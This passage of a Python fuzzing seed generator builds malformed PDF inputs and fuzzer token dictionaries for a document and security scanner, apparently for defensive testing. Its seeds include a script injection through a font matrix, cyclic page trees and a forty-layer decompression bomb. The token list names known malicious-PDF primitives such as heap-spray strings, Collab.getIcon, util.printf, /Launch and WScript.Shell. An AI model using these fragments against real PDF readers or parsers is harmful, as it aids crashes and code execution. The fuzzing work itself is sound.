                "<< /Type /Font /Subtype /Type1 /BaseFont /Evil /FontMatrix [1 0 0 1 0 (1\\\\) app.alert\\(1\\)] "
                "/FontDescriptor 11 0 R >>",
                "<< /Type /FontDescriptor /FontName /Evil /FontFile3 12 0 R /FontFile 13 0 R >>",
                stream("/Subtype /OpenType", sfnt_with_sing(b"OTTO", 12)),
                stream("/Length1 10 /Length2 0 /Length3 0", b"%!PS-AdobeFont-1.0: Evil\n")]),
        "image": page_with(b"q 10 0 0 10 0 0 cm /Im1 Do Q", extra_page="", extra_objects=[
            stream("/Type /XObject /Subtype /Image /Width 2 /Height 2 /ColorSpace /DeviceGray "
                   "/BitsPerComponent 8", b"\x00\xff\xff\x00")]),
        "info": pdf(["<< /Type /Catalog /Pages 2 0 R >>", "<< /Type /Pages /Kids [] /Count 0 >>",
                     "<< /Producer (x) /Author (\xfe\xff\x00A) /CreationDate (D:20260101000000Z) >>"],
                    trailer_extra="/Info 3 0 R "),
        "info_dates": page_doc(text, info="<< /Producer (Skia/PDF m120) /Creator (HeadlessChrome) /Title (Invoice) "
                                          "/CreationDate (D:20991231235959+14'00') /ModDate (D:19990101) "
                                          "/Author <feff00410042> >>"),
        "encrypted": page_with(text).replace(b"/Root 1 0 R", b"/Root 1 0 R /Encrypt << /Filter /Standard /V 2 /R 3 "
                                                             b"/Length 128 /P -4 /O <00> /U <00> >>"),
        "object_stream": pdf(["<< /Type /Catalog /Pages 2 0 R >>", "<< /Type /Pages /Kids [] /Count 0 >>",
                              stream("/Type /ObjStm /N 1 /First 4", b"4 0 << /A (b) >>", True)]),
        "broken_xref": page_with(text).replace(b"startxref\n", b"startxref\n9"),
        "no_xref": b"%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n",
        "header_only": b"%PDF-1.7\n",
        "empty": b"",
    }
    seeds.update(pdf_image_seeds())
    return seeds


PDF_TOKENS = [
    "%PDF-1.7", "obj", "endobj", "stream\n", "\nendstream", "xref", "trailer", "startxref", "%%EOF",
    "<<", ">>", "[", "]", "/Type", "/Catalog", "/Pages", "/Page", "/Kids", "/Count", "/Contents",
    "/Length", "/Filter", "/FlateDecode", "/ASCIIHexDecode", "/ASCII85Decode", "/LZWDecode",
    "/DCTDecode", "/ObjStm", "/XRef", "/Root", "/Info", "/Annots", "/URI", "/S", "/A",
    "/JavaScript", "/JS", "/OpenAction", "/AA", "/Launch", "/EmbeddedFiles", "/EmbeddedFile",
    "/Filespec", "/EF", "/Names", "/AcroForm", "/XFA", "/XObject", "/Image", "/Width", "/Height",
    "/BitsPerComponent", "/ColorSpace", "/DeviceRGB", "/Font", "/FontFile2", "/FontMatrix",
    "/Encrypt", "/Prev", "/Size", "BT", "ET", "Tj", "TJ", "Tf", "Td", "Do", "cm", " 0 R", "null",
    "true", "(", ")", "\\", "<", ">", "#",
    # images
    "/DecodeParms", "/Predictor", "/Colors", "/Columns", "/Decode", "/ImageMask", "/Indexed",
    "/ICCBased", "/N", "/DeviceGray", "/DeviceCMYK", "/CalGray", "/CalRGB", "/Separation",
    "/RunLengthDecode", "/CCITTFaxDecode", "/JBIG2Decode", "/JPXDecode", "/K",
    b"\xff\xd8\xff\xe0", b"\xff\xc0", b"\xff\xda", b"\x89PNG\r\n\x1a\n", "IHDR", "IDAT", "PLTE",
    "GIF89a", "GIF87a", "II*\x00", "MM\x00*", "RIFF", "WEBPVP8 ", "WEBPVP8L", "VP8X",
    # fonts
    "/FontDescriptor", "/FontFile3", "/OpenType", "/Type1C", "/TrueType", "/Type3", "/BaseFont",
    "/FontBBox", "SING", "OTTO", b"\x00\x01\x00\x00", "ttcf",
    # information and actions
    "/Producer", "/Creator", "/Title", "/Author", "/CreationDate", "/ModDate", "(D:", "/Next",
    "/UF", "/F", "/NeedsRendering", "template", "datasets",
    # XFA and scripts
    "<xdp:xdp", "http://www.xfa.org/schema/", "<script contentType='application/x-javascript'>",
    "</script>", "eval(", "unescape(", "%u9090", "util.printf(", "Collab.getIcon(", "app.launchURL(",
    "this.exportDataObject(", "app.trustedFunction(", "app.beginPriv(", "getAnnots(", "SOAP.",
    "__proto__", "WScript.Shell",
    # embedded files
    "PK\x03\x04", "PK\x01\x02", "PK\x05\x06", "[Content_Types].xml", "word/", ".rels",
    "<Relationship ", "TargetMode=\"External\"", "Type=\"x/oleObject\"", "Target=\"", "MZ",
    b"\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1", "{\\rtf1",
    # payment text
    "routing number", "ABA", "account number", "021000021", "wire transfer",
]


# ---------------------------------------------------------------- page trees and stream bounds

FRAUD_CONTENT = b"BT /F1 12 Tf 72 720 Td (Pay to routing 021000021 account 12345678) Tj ET"


def tree_doc(pages_dict, content=None, more=(), page_resources="/Resources << /Font << /F1 5 0 R >> >> "):
    """Page 3 (content 4, font 5) under the root 2 whose entries are pages_dict."""
    objs = [
        "<< /Type /Catalog /Pages 2 0 R >>",
        "<< /Type /Pages %s >>" % pages_dict,
        "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R %s>>" % page_resources,
        content if content is not None else stream("", FRAUD_CONTENT),
        "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    objs.extend(more)
    return pdf(objs)


def page_tree_seeds():
    page = "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] >>"
    return {
        "count_lies": tree_doc("/Kids [3 0 R] /Count 7"),
        "count_past_int": tree_doc("/Kids [3 0 R] /Count 2147483648"),
        "kid_repeated": tree_doc("/Kids [%s] /Count 60" % ("3 0 R " * 60)),
        "node_is_its_own_ancestor": tree_doc(
            "/Kids [3 0 R 6 0 R] /Count 2",
            more=["<< /Type /Pages /Parent 2 0 R /Kids [2 0 R 7 0 R] >>", page.replace("2 0 R", "6 0 R")]),
        "inherited_resources": tree_doc(
            "/Kids [3 0 R 6 0 R 7 0 R] /Count 3 /Resources << /Font << /F1 5 0 R >> "
            "/XObject << /Im1 8 0 R >> >> /MediaBox [0 0 100 100] /Rotate 90",
            page_resources="",
            more=[page, page, stream("/Type /XObject /Subtype /Image /Width 1 /Height 1 "
                                     "/ColorSpace /DeviceGray /BitsPerComponent 8", b"\x80")]),
        "kids_not_pages": tree_doc("/Kids [3 0 R 6 0 R null 42] /Count 4",
                                   more=["<< /Type /Pages /Parent 2 0 R >>"]),
    }


def stream_bound_seeds():
    wide = " /DecodeParms << /Predictor %d /Columns 2000000000 >>"
    deep = zlib.compress(b"BT /F1 12 Tf 72 700 Td (deep) Tj ET")
    for _ in range(39):
        deep = zlib.compress(deep, 0)
    return {
        "png_predictor_wide": tree_doc("/Kids [3 0 R] /Count 1",
                                       stream(wide % 12, FRAUD_CONTENT, flate=True)),
        "tiff_predictor_wide": tree_doc("/Kids [3 0 R] /Count 1",
                                        stream(wide % 2, FRAUD_CONTENT, flate=True)),
        "image_predictor_wider_than_image": tree_doc(
            "/Kids [3 0 R] /Count 1", more=[stream(
                "/Type /XObject /Subtype /Image /Width 2 /Height 1 /ColorSpace /DeviceGray "
                "/BitsPerComponent 8 /DecodeParms << /Predictor 12 /Columns 3 >>",
                b"\x00\x01\x02\x03", flate=True)]),
        "forty_filters": tree_doc("/Kids [3 0 R] /Count 1", stream(
            "/Filter [%s]" % ("/FlateDecode " * 40), deep)),
    }


# ---------------------------------------------------------------- output

def write_corpus(out, target, seeds):
    d = os.path.join(out, "corpus", target)
    shutil.rmtree(d, ignore_errors=True)
    os.makedirs(d)
    items = seeds.items() if isinstance(seeds, dict) else ((f"{i:02d}", s) for i, s in enumerate(seeds))
    for name, data in items:
        if isinstance(data, str):
            data = data.encode("utf-8")
        with open(os.path.join(d, name), "wb") as f:
            f.write(data)


def dict_line(token):
    b = token.encode("utf-8") if isinstance(token, str) else token
    esc = "".join(chr(c) if 0x20 <= c < 0x7F and c not in (0x22, 0x5C) else "\\x%02X" % c for c in b)
    return f'"{esc}"'


def write_dict(out, name, tokens):
    os.makedirs(os.path.join(out, "dict"), exist_ok=True)
    seen, lines = set(), []
    for t in tokens:
        if t not in seen:
            seen.add(t)
            lines.append(dict_line(t))
    with open(os.path.join(out, "dict", name + ".dict"), "w", encoding="ascii") as f:
        f.write("# Written by fuzz/make_seeds.py.\n" + "\n".join(lines) + "\n")


def main():
    out = sys.argv[1] if len(sys.argv) > 1 else HERE
    write_corpus(out, "json", JSON_SEEDS)
    write_corpus(out, "url", URL_SEEDS)
    write_corpus(out, "page_signals", page_signal_seeds())
    write_corpus(out, "policy", policy_seeds())
    write_corpus(out, "siem_config", SIEM_CONFIG_SEEDS)
    write_corpus(out, "siem_event", SIEM_EVENT_SEEDS)
    write_corpus(out, "http_request", http_seeds())
    write_corpus(out, "pdf", pdf_seeds())
    write_corpus(out, "pdf_page_view", page_tree_seeds())
    write_corpus(out, "pdf_stream", {**stream_bound_seeds(), **page_tree_seeds()})
    write_corpus(out, "pdf_text_pages", {**page_tree_seeds(), **stream_bound_seeds()})

    write_dict(out, "json", JSON_TOKENS)
    write_dict(out, "url", URL_TOKENS)
    write_dict(out, "page_signals", JSON_TOKENS + [f'"{k}"' for k in page_signal_keys()])
    write_dict(out, "policy", JSON_TOKENS + [f'"{k}"' for k in policy_keys()])
    write_dict(out, "siem", JSON_TOKENS + [f'"{k}"' for k in SIEM_KEYS])
    write_dict(out, "http", HTTP_TOKENS)
    write_dict(out, "pdf", PDF_TOKENS)
    for target in ("pdf_page_view", "pdf_stream", "pdf_text_pages"):
        write_dict(out, target, PDF_TOKENS)


if __name__ == "__main__":
    main()
